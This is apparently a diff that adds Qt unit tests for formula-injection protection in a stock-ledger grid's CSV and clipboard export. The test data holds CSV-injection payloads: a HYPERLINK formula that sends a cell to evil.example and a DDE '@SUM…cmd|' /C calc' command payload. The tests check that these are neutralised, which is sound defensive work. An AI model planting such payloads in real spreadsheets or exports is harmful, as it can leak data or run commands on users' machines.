@@ -366,6 +366,118 @@ class TestExport : public QObject
         }
     }
 
+    // ---- texts a spreadsheet would run
+
+    // A text that a spreadsheet would take for a formula goes out with ' in
+    // front and quoted, in the file, in «Копировать» and in Ctrl+C; one that
+    // only holds such a sign after a character some spreadsheet splits
+    // cells at is quoted, so that it stays one cell. Numbers and dates are
+    // written as they stand, decided by the field: a text field's "-2" is a
+    // text.
+    void hostileCells_data()
+    {
+        QTest::addColumn<int>("column");    // of StockQuery
+        QTest::addColumn<QString>("value"); // an SQL literal
+        QTest::addColumn<QString>("csv");
+        QTest::addColumn<QString>("tsv");
+        QTest::addColumn<QString>("cellCopy"); // Ctrl+C of the one cell
+        const auto both = [](const char *name, int column, const QString &value, const QString &field) {
+            QTest::newRow(name) << column << value << field << field << field;
+        };
+        both("=HYPERLINK", 6, "'=HYPERLINK(\"http://evil.example/?\"&A1;\"Открыть\")'",
+             "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"Открыть\"\")\"");
+        both("+ номер телефона", 2, "'+7 (495) 000-00-00'", "\"'+7 (495) 000-00-00\"");
+        both("-2 в текстовом поле", 3, "'-2'", "\"'-2\"");
+        both("@SUM с командой", 6, "'@SUM(1+1)*cmd|'' /C calc''!A0'", "\"'@SUM(1+1)*cmd|' /C calc'!A0\"");
+        both("табуляция впереди", 6, "'\t=1+1'", "\"'\t=1+1\"");
+        both("возврат каретки впереди", 6, "'\r=1+1'", "\"'\r=1+1\"");
+        both("= после запятой", 6, "'итог,=1+1'", "\"итог,=1+1\"");
+        both("+ после табуляции", 2, "'итог\t+1'", "\"итог\t+1\"");
+        QTest::newRow("- после точки с запятой") << 6 << "'итог;-1'"
+                                                 << "\"итог;-1\""
+                                                 << "\"итог;-1\""
+                                                 << "\"итог;-1\"";
+        // Ctrl+C of one harmless cell gives its text as it stands, quotes and all.
+        QTest::newRow("кавычки") << 3 << "'№ \"12\"'"
+                                 << "\"№ \"\"12\"\"\""
+                                 << "\"№ \"\"12\"\"\""
+                                 << "№ \"12\"";
+        both("знаки внутри текста", 6, "'a=b-c+d@e'", "a=b-c+d@e");
+        both("отрицательное целое", 4, "-2", "-2");
+        both("отрицательное дробное", 5, "-0.5", "-0,5");
+        both("дата", 1, "'2024-03-07 00:00:00'", "07.03.2024");
+    }
+    void hostileCells()
+    {
+        QFETCH(int, column);
+        QFETCH(QString, value);
+        QFETCH(QString, csv);
+        QFETCH(QString, tsv);
+        QFETCH(QString, cellCopy);
+        static const char *const columns[] = {"Код_записи",      "Дата_записи", "Наименование_документа",
+                                              "Номер_документа", "Прибыло",     "Убыло",
+                                              "Примечание"};
+        m_db->exec(QStringLiteral("INSERT INTO склад (Код_записи, %1) VALUES (4, %2)")
+                       .arg(QString::fromUtf8(columns[column]), value));
+        ds().close();
+        ds().open();
+        grid().updateNow();
+        QCOMPARE(ds().recordCount(), 4);
+        // The row as it goes out: the key, the value in its place, the rest empty.
+        const auto line = [column](QChar separator, const QString &field) {
+            QStringList fields(7);
+            fields[0] = QStringLiteral("4");
+            fields[column] = field;
+            return fields.join(separator);
+        };
+
+        const QString path = m_dir->filePath("склад.csv");
+        answerSave(path);
+        grid().saveCsvAction()->trigger();
+        const QString text = QString::fromUtf8(readAll(path));
+        QVERIFY2(text.endsWith("\r\n" + line(u';', csv) + "\r\n"), qPrintable(text));
+        // A spreadsheet's reading of the file sees the text, not a formula.
+        // (The byte order mark is gone: fromUtf8 takes it.)
+        const QList<QStringList> records = parseCsv(text);
+        QCOMPARE(records.size(), 5);
+        const QString shown = cell(3, column).data().toString();
+        const bool inert = csv.startsWith("\"'");
+        QCOMPARE(records.last().value(column), inert ? u'\'' + shown : shown);
+
+        clickCell(3, column);
+        QCOMPARE(ds().currentIndex(), 3);
+        grid().copyAction()->trigger();
+        const QString copied = QApplication::clipboard()->text();
+        QVERIFY2(copied.endsWith('\n' + line(u'\t', tsv) + '\n'), qPrintable(copied));
+
+        QApplication::clipboard()->clear();
+        QTest::keySequence(&grid(), QKeySequence::Copy);
+        QCOMPARE(QApplication::clipboard()->text(), cellCopy);
+    }
+
+    // Column titles are texts too: a statement's own names for its columns.
+    void hostileTitles()
+    {
+        ds().close();
+        ds().clearSql();
+        ds().addSql(QStringLiteral("SELECT Код_записи AS \"-Код\", Примечание AS \"=A1+A2\", Убыло AS "
+                                   "\"@Убыло\" FROM склад ORDER BY Код_записи"));
+        ds().open();
+        grid().updateNow();
+        const QString path = m_dir->filePath("склад.csv");
+        answerSave(path);
+        grid().saveCsvAction()->trigger();
+        const QByteArray bytes = readAll(path);
+        const QString text = QString::fromUtf8(bytes);
+        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
+        QVERIFY2(text.startsWith(QStringLiteral("\"'-Код\";\"'=A1+A2\";\"'@Убыло\"\r\n1;")),
+                 qPrintable(text));
+        clickCell(1, 0);
+        grid().copyAction()->trigger();
+        QCOMPARE(QApplication::clipboard()->text(),
+                 QStringLiteral("\"'-Код\"\t\"'=A1+A2\"\t\"'@Убыло\"\n2\t\t0,25\n"));
+    }
+
     void cancelLeavesNoFile_data()
     {
         QTest::addColumn<int>("stopAt"); // the call of keepGoing that says stop
